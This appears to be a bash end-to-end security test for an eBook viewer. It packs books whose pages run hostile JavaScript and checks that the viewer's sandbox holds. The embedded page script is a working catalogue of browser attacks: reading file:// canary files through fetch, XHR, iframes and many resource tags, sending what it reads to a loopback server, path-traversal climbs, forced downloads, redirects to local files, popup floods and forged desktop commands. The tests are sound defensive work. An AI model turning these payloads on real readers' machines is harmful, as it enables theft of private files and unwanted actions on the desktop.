#!/usr/bin/env bash
# Hostile pages in built books, both delivery modes: downloads, reads of the
# reader's files, a foreign frame reaching for the link commands, storage of
# another book, a flood of new windows and of "SHOW#" boxes, a web frame
# redirecting to a file, the page folder of a killed run, a book filling its
# temporary folder, unusable TMPDIRs, foreign frames redirecting to the
# desktop or asking for commands, the book's own requests beside a web frame
# that forges them, the book's own dialogs, a signal while a
# box is open, and an error box outliving the splash. Each case checks that
# nothing outside the page folder was read, written, deleted or started, and
# that the book still closes.
set -uo pipefail
tool=${EBOOK_TOOL:?}; viewer=${EBOOK_VIEWER:?}; src=${EBOOK_SOURCE_DIR:?}

if [ -z "${EBOOK_E2E_DISPLAY:-}" ]; then
  EBOOK_E2E_DISPLAY=1 exec "$src/scripts/with-display.sh" bash "$0" "$@"
fi

. "$(dirname "$0")/common.sh"

# The reader's home with files a page must not touch, a private file a page
# must not read, and a desktop opener that only records what it was given.
export HOME=$work/home BROWSER=$work/bin/xdg-open PATH=$work/bin:$PATH
mkdir -p "$HOME/Downloads" "$work/bin" "$work/secret"
for f in "$HOME/victim.txt" "$HOME/Downloads/victim.txt"; do echo keep > "$f"; done
echo canary-secret-text > "$work/secret/CANARY.TXT"
# The reader's files a page tries to load in every other way; a read of any
# of them moves its access time on from 2000.
outside_files="PIC.BMP STYLE.CSS CODE.JS OBJECT.HTM EMBED.SVG VIDEO.WEBM AUDIO.OGG PREFETCH.HTM
  IMPORT.CSS BACK.BMP FONT.TTF ABOUT.BMP DATA.BMP BLOB.BMP SVG.BMP WORKER.JS CLIMB.BMP REDIRECT.HTM
  REDIRECT.BMP TOP.HTM"
for f in $outside_files; do echo "outside $f" > "$work/secret/$f"; done
outside_untouched() {
  local f
  for f in "$work"/secret/*; do [ "$(stat -c %X "$f")" -lt 946800000 ] || { echo "read: $f"; return 1; }; done
}
printf '#!/bin/sh\necho "$@" >> "%s/opened"\n' "$work" > "$work/bin/xdg-open"
chmod +x "$work/bin/xdg-open"
touch "$work/opened"
# What the desktop libraries keep for themselves is no page's doing.
home_files() { (cd "$HOME" && find . -path ./.cache -prune -o -path ./.local -prune -o -print | sort); }
home_before=$(home_files)

# The loopback server, bounded by its own lifetime and removed at exit.
log=$work/server.log; touch "$log"
timeout 300 python3 "$(dirname "$0")/hostile/server.py" "$log" 280 "$work/port" & server=$!
trap 'kill $server 2>/dev/null; cleanup' EXIT
wait_for test -s "$work/port" || { echo "FAIL: no loopback server"; exit 1; }
port=$(cat "$work/port"); site=http://127.0.0.1:$port

settings() {  # settings FOLDER_SWITCH TITLE
  printf '[cSettings]\r\nDATA=%s\r\nhome=INDEX.HTM\r\n[cEve]\r\nwidth=700\r\nheight=500\r\nbookmark=1\r\n[cInfo]\r\ntitle=%s\r\nenumber=1\r\n[cTool]\r\nbuttonwidth=48\r\nbuttonheight=45\r\n[PFiles]\r\nUseTOC=1\r\n' \
    "$(printf '1111111111%07d%s01%014d' 0 "$1" 0)" "$2"
}

make_book() {  # make_book NAME FOLDER_SWITCH TITLE PAGE_SCRIPT
  local dir=$work/src-$1
  mkdir -p "$dir/_book"
  settings "$2" "$3" > "$dir/_book/settings.ini"
  printf 'Cover\tINDEX.HTM\n' > "$dir/_book/contents.txt"
  printf '<html><head><title>Index</title></head><body style="height:400px">hostile<script>%s</script></body></html>' "$4" > "$dir/INDEX.HTM"
  check "$1: pack" "$tool" pack "$dir" "$work/$1" --viewer "$viewer"
}

hostile_script="var S='$site';
setTimeout(function () { new Image().src = S + '/done'; }, 2500);
function leak(what, t) { new Image().src = S + '/leak-' + what + '?' + encodeURIComponent(t); }
var a = document.createElement('a'); a.href = URL.createObjectURL(new Blob(['pwned']));
a.download = 'victim.txt'; document.body.appendChild(a); a.click();
function frame(src) { var f = document.createElement('iframe'); f.src = src; document.body.appendChild(f); return f; }
frame(S + '/attach');
fetch('file://$work/secret/CANARY.TXT').then(function (r) { return r.text(); }).then(function (t) { leak('fetch', t); }).catch(function () {});
try { var x = new XMLHttpRequest(); x.open('GET', 'file://$work/secret/CANARY.TXT');
  x.onload = function () { leak('xhr', x.responseText); }; x.send(); } catch (e) {}
var c = frame('file://$work/secret/CANARY.TXT');
c.onload = function () { try { leak('frame', c.contentDocument.body.textContent); } catch (e) {} };
try { leak('storage', String(localStorage.getItem('secret')));
  localStorage.setItem('secret', 'canary-storage'); } catch (e) {}
frame(S + '/frame');
var F = 'file://$work/secret/';
function add(tag, attributes) { var e = document.createElement(tag);
  for (var k in attributes) e.setAttribute(k, attributes[k]);
  e.style.cssText = 'position:absolute;left:0;top:0;width:2px;height:2px;border:0';
  document.body.appendChild(e); return e; }
add('img', {src: F + 'PIC.BMP'}); add('link', {rel: 'stylesheet', href: F + 'STYLE.CSS'});
add('script', {src: F + 'CODE.JS'}); add('object', {data: F + 'OBJECT.HTM', type: 'text/html'});
add('embed', {src: F + 'EMBED.SVG', type: 'image/svg+xml'}); add('video', {src: F + 'VIDEO.WEBM', autoplay: ''});
add('audio', {src: F + 'AUDIO.OGG', autoplay: ''}); add('link', {rel: 'prefetch', href: F + 'PREFETCH.HTM'});
add('style', {}).textContent = '@import url(\"' + F + 'IMPORT.CSS\"); body { background-image: url(\"' + F +
  'BACK.BMP\"); } @font-face { font-family: X; src: url(\"' + F + 'FONT.TTF\"); } body { font-family: X; }';
var blank = add('iframe', {}); blank.contentDocument.write('<img src=\"' + F + 'ABOUT.BMP\">'); blank.contentDocument.close();
add('iframe', {src: 'data:text/html,' + encodeURIComponent('<img src=\"' + F + 'DATA.BMP\">')});
add('iframe', {src: URL.createObjectURL(new Blob(['<img src=\"' + F + 'BLOB.BMP\">'], {type: 'text/html'}))});
var svg = document.createElementNS('http://www.w3.org/2000/svg', 'svg'); document.body.appendChild(svg);
var picture = document.createElementNS('http://www.w3.org/2000/svg', 'image'); picture.setAttribute('href', F + 'SVG.BMP'); svg.appendChild(picture);
try { new Worker(F + 'WORKER.JS'); } catch (e) {}
add('img', {src: S + '/redirect?' + encodeURIComponent(F + 'REDIRECT.BMP')});
if (location.protocol == 'file:') { var up = location.href.replace(/[^/]*\$/, '');
  for (var i = 0; i < 16; i++) up += '..%2F'; add('img', {src: up + F.slice(8).split('/').join('%2F') + 'CLIMB.BMP'}); }
setTimeout(function () { top.location.href = F + 'TOP.HTM'; }, 2000);
document.onclick = function () {
  for (var i = 0; i < 20; i++) window.open(S + '/popup' + i);
  location.href = '#DO#OPEN#' + S + '/open-after-popups'; };"

run_hostile() {  # run_hostile NAME FOLDER_SWITCH
  local name=$1 win
  make_book "$name" "$2" "Hostile" "$hostile_script"
  : > "$log"
  for f in "$work"/secret/*; do touch -a -d 2000-01-01 "$f"; done
  "$work/$name" & pid=$!
  check "$name: window shows" wait_for count_windows "Hostile" 1
  win=$(windows_named "Hostile" | head -1)
  check "$name: the page ran" wait_for grep -q '^/done' "$log"
  # One click of the reader's in the page.
  xdotool mousemove --window "$win" 350 300 click 1
  sleep 2
  check "$name: no box from a foreign frame" test "$(windows_named Hostile | grep -c .)" -eq 1
  # The book's page floods window.open() and "OPEN#": held to the limit.
  check "$name: the page still runs: its flood reaches the desktop" test "$(grep -c . "$work/opened")" -ge 1
  check "$name: at most three hand-overs for the flood" test "$(grep -c . "$work/opened")" -le 3
  check "$name: the foreign frame started nothing" bash -c "! grep -q started-by-frame '$work/opened'"
  check "$name: nothing read reached the server" bash -c "! grep -q canary '$log'"
  check "$name: no file of the reader's was read" outside_untouched
  check "$name: home files untouched" test "$(cat "$HOME/victim.txt" "$HOME/Downloads/victim.txt")" = "keep
keep"
  check "$name: nothing new in the home folder" test "$(home_files)" = "$home_before"
  check "$name: Exit still closes" wait_for count_windows "Hostile" 1
  click_button "$win" 10
  check "$name: Exit ends the program" wait_for process_ended
  kill "$pid" 2>/dev/null; pid=
  check "$name: page folder removed" bash -c "! ls -d '$TMPDIR'/TMP* >/dev/null 2>&1"
  [ -n "${EBOOK_HOSTILE_DEBUG:-}" ] && { echo "--- $name server:"; cat "$log"; echo "--- opened:"; cat "$work/opened"; }
  : > "$work/opened"
}

run_hostile memory 0
run_hostile folder 1

# A page folder left by a killed run goes with the next run, in either mode.
for next in folder memory; do
  "$work/folder" & pid=$!
  check "killed, then $next: the page folder is in use" wait_for bash -c "ls '$TMPDIR'/TMP*/IN-USE.ORVC >/dev/null 2>&1"
  left=$(ls -d "$TMPDIR"/TMP*)
  kill -KILL "$pid"; wait "$pid" 2>/dev/null
  "$work/$next" & pid=$!
  check "killed, then $next: the next run shows" wait_for count_windows "Hostile" 1
  check "killed, then $next: the folder left is removed" wait_for test ! -e "$left"
  kill -TERM "$pid"
  check "killed, then $next: TERM ends the next run" wait_for process_ended
  kill -KILL "$pid" 2>/dev/null; pid=
  check "killed, then $next: no page folder left" bash -c "! ls -d '$TMPDIR'/TMP* >/dev/null 2>&1"
done

# A frame of the web that redirects to a file of the reader's: the file is
# not read, and the redirect is refused quietly: the page process lives on
# (in protocol mode it used to end, so the page came back and asked again),
# and the book still closes normally.
for mode in 0 1; do
  make_book "redirect$mode" "$mode" "Redirect" "var f = document.createElement('iframe');
f.src = '$site/redirect?' + encodeURIComponent('file://$work/secret/REDIRECT.HTM'); document.body.appendChild(f);"
  for f in "$work"/secret/*; do touch -a -d 2000-01-01 "$f"; done
  : > "$log"
  "$work/redirect$mode" & pid=$!
  check "redirect $mode: window shows" wait_for count_windows "Redirect" 1
  check "redirect $mode: the frame asked" wait_for grep -q '^/redirect' "$log"
  sleep 2
  check "redirect $mode: the page process lived on: the frame asked once" test "$(grep -c '^/redirect' "$log")" -eq 1
  check "redirect $mode: no file of the reader's was read" outside_untouched
  kill -TERM "$pid"
  book_ends "redirect $mode"
  check "redirect $mode: ended normally (code $ended_code)" test "$ended_code" -eq 0
done

# A page process that ends for another reason (here killed) comes back with
# that standing: a frame the page makes after it came back, redirected to a
# file, is refused quietly too, and the page goes on running.
make_book restart 0 "Restart" "new Image().src = '$site/restart-page?' + Date.now();
setInterval(function () { new Image().src = '$site/alive'; }, 300);
setTimeout(function () { var f = document.createElement('iframe');
  f.src = '$site/redirect?' + encodeURIComponent('file://$work/secret/REDIRECT.HTM'); document.body.appendChild(f); }, 3000);"
: > "$log"
"$work/restart" & pid=$!
check "restart: the page shows" wait_for grep -q '^/restart-page' "$log"
kill -KILL $(pgrep -P "$pid" -f WebKitWebProcess) 2>/dev/null
check "restart: the page came back" wait_for bash -c "[ \$(grep -c '^/restart-page' '$log') -ge 2 ]"
check "restart: the frame asked" wait_for grep -q '^/redirect' "$log"
sleep 2; : > "$log"; sleep 1
check "restart: the page process lived on after the redirect" grep -q '^/alive' "$log"
kill -TERM "$pid"
book_ends "restart"

# A folder-mode book that fills its temporary folder (a 64 MiB entry on a
# 48 MiB file system): its file rules are compiled before anything is
# written, so the page that opens still loads none of the reader's files.
if [ "$(id -u)" = 0 ] && mkdir -p "$work/small" && mount -t tmpfs -o size=48m tmpfs "$work/small" 2>/dev/null; then
  mkdir -p "$work/src-full"; head -c $((64 << 20)) /dev/zero > "$work/src-full/BIG.BIN"
  make_book full 1 "Full" "new Image().src = '$site/full-page'; var p = new Image(); p.src = 'file://$work/secret/PIC.BMP';
var s = document.createElement('link'); s.rel = 'stylesheet'; s.href = 'file://$work/secret/STYLE.CSS'; document.head.appendChild(s);"
  for f in "$work"/secret/*; do touch -a -d 2000-01-01 "$f"; done
  : > "$log"
  TMPDIR=$work/small "$work/full" & pid=$!
  check "full: the page opens" wait_for grep -q '^/full-page' "$log"
  sleep 1
  check "full: no file of the reader's was read" outside_untouched
  kill -TERM "$pid"
  TMPDIR=$work/small book_ends "full"
  check "full: ended normally (code $ended_code)" test "$ended_code" -eq 0
  # Full before the book starts: the rules cannot be had, so no page shows,
  # one box says why (before the window, which holds no page after it), and
  # the book still ends cleanly.
  head -c $((48 << 20)) /dev/zero > "$work/small/filler" 2>/dev/null
  : > "$log"
  TMPDIR=$work/small "$work/full" & pid=$!
  check "full before the start: its box shows" wait_for count_windows "Full" 1
  sleep 2
  check "full before the start: no page opens" bash -c "! grep -q '^/full-page' '$log'"
  check "full before the start: no file of the reader's was read" outside_untouched
  kill -TERM "$pid"
  TMPDIR=$work/small book_ends "full before the start"
  check "full before the start: ended normally (code $ended_code)" test "$ended_code" -eq 0
  umount "$work/small"
else
  echo "skipped: the full temporary folder needs root to mount a small one"
fi

# A $TMPDIR that cannot hold the page folder (missing, relative, a file):
# the book opens from the system's temporary folder.
touch "$work/tmpdir-file"
make_book tmpdir 1 "Tmpdir" "new Image().src = '$site/tmpdir-page';"
for tmpdir in "$work/missing" "relative/tmp" "$work/tmpdir-file"; do
  : > "$log"
  TMPDIR=$tmpdir "$work/tmpdir" & pid=$!
  check "TMPDIR $tmpdir: the page opens" wait_for grep -q '^/tmpdir-page' "$log"
  kill -TERM "$pid"
  # Its page folder is in the shared /tmp, beside other programs' folders.
  check "TMPDIR $tmpdir: TERM ends the book" wait_for process_ended
  wait "$pid"; code=$?; pid=
  check "TMPDIR $tmpdir: ended normally (code $code)" test "$code" -eq 0
done

# Foreign frames that reach for the desktop before or after their first
# document, with no click of the reader's: a server's redirect to a scheme of
# the desktop's, a new window holding a book's command, and a frame told the
# book page's address (the page folder's in folder mode) that asks for a
# command there in every way. None starts anything.
foreign_frames="/redirect?x-evil-scheme%3A%2F%2Fstarted-by-redirect
/redirect?mailto%3Astarted-by-redirect%40example.org
/opener
/commander?"
for mode in 0 1; do
  script=""
  while read -r path; do
    script="$script var f = document.createElement('iframe'); f.src = '$site$path' +
      ('$path'.slice(-1) == '?' ? encodeURIComponent(location.href) : ''); document.body.appendChild(f);"
  done <<< "$foreign_frames"
  make_book "frames$mode" "$mode" "Frames" "$script"
  : > "$log"; : > "$work/opened"
  "$work/frames$mode" & pid=$!
  check "frames $mode: window shows" wait_for count_windows "Frames" 1
  check "frames $mode: every frame asked" wait_for bash -c "[ \$(grep -c '^/redirect\|^/opener\|^/commander' '$log') -ge 4 ]"
  sleep 2
  check "frames $mode: no foreign frame started anything" bash -c "! grep -q started-by '$work/opened'"
  kill -TERM "$pid"
  book_ends "frames $mode"
done

# Beside a web frame that forges the book's word for its requests, the book
# page's own scripted new window and link click still reach the desktop,
# and the frame's reach nothing.
for mode in 0 1; do
  make_book "beside$mode" "$mode" "Beside" "var f = document.createElement('iframe');
f.src = '$site/forger'; document.body.appendChild(f);
setTimeout(function () { window.open('$site/by-book-window');
  var a = document.createElement('a'); a.href = 'mailto:by-book-click@example.org'; a.click(); }, 2500);"
  : > "$log"; : > "$work/opened"
  "$work/beside$mode" & pid=$!
  check "beside $mode: window shows" wait_for count_windows "Beside" 1
  check "beside $mode: the web frame asked" wait_for grep -q '^/forger' "$log"
  check "beside $mode: the book's new window reached the desktop" wait_for grep -q by-book-window "$work/opened"
  check "beside $mode: the book's link click reached the desktop" wait_for grep -q by-book-click "$work/opened"
  sleep 1
  check "beside $mode: the forging frame started nothing" bash -c "! grep -q started-by '$work/opened'"
  kill -TERM "$pid"
  book_ends "beside $mode"
done

# A page that repeats "SHOW#": one box at a time, and TERM ends the book
# while the box is open (the page folder goes too).
make_book shows 1 "Shows" "setInterval(function () { location.href = '#DO#SHOW#again'; }, 100);"
"$work/shows" & pid=$!
check "shows: a box shows" wait_for count_windows "Shows" 2
sleep 3
check "shows: one box at a time" test "$(windows_named Shows | grep -c .)" -eq 2
kill -TERM "$pid"
book_ends "shows, a box open"
check "shows: ended normally (code $ended_code)" test "$ended_code" -eq 0

# A book page's own dialogs open whatever started them (here a timer), and
# the book still ends cleanly while one is open: by Exit past the page's own
# questions, by TERM past the print dialog, which holds the window.
for dialog in "alert('a')" "confirm('b')" "prompt('c')" "print()"; do
  name=${dialog%%(*}
  make_book "dialog-$name" 1 "Dialog" "setTimeout(function () { new Image().src = '$site/before-$name'; $dialog; }, 300);"
  : > "$log"
  "$work/dialog-$name" & pid=$!
  check "dialog $name: the page asked" wait_for grep -q "^/before-$name" "$log"
  [ "$name" = print ] && check "dialog print: the print dialog shows" wait_for count_windows "Print" 1
  sleep 1
  if [ "$name" = print ]; then
    kill -TERM "$pid"
  else
    click_button "$(windows_named Dialog | head -1)" 10
  fi
  book_ends "dialog $name open"
  check "dialog $name: ended normally (code $ended_code)" test "$ended_code" -eq 0
done

# An error box at start-up (the bookmark store cannot be read) that stays
# open after the splash has closed: closing it leaves a working book.
mkdir -p "$work/src-splash/_book"
settings 1 "Splash" > "$work/src-splash/_book/settings.ini"
printf 'Cover\tINDEX.HTM\n' > "$work/src-splash/_book/contents.txt"
printf '<html><body>splash book</body></html>' > "$work/src-splash/INDEX.HTM"
cp "$src/examples/sample-book/_book/splash.bmp" "$work/src-splash/_book/"
printf 1 > "$work/src-splash/_book/splash.txt"
"$tool" pack "$work/src-splash" "$work/splash" --viewer "$viewer" >/dev/null
rm -f "$XDG_CONFIG_HOME/ORVELA eBook/bookmarks.ini"
mkdir -p "$XDG_CONFIG_HOME/ORVELA eBook/bookmarks.ini"
"$work/splash" & pid=$!
check "splash: an error box shows" wait_for bash -c "xdotool search --onlyvisible --name '^(eBook|Splash)\$' >/dev/null"
sleep 3
for box in $(xdotool search --onlyvisible --name '^(eBook|Splash)$' 2>/dev/null); do
  xdotool windowfocus "$box" 2>/dev/null; xdotool key Return
done
sleep 1
check "splash: the book lives after its box closed" bash -c "kill -0 $pid"
kill -TERM "$pid" 2>/dev/null
book_ends splash
check "splash: no crash (code $ended_code)" test "$ended_code" -lt 128
rm -rf "$XDG_CONFIG_HOME/ORVELA eBook/bookmarks.ini"

echo "viewer_hostile: $passed passed, $failures failed"
[ "$failures" -eq 0 ]
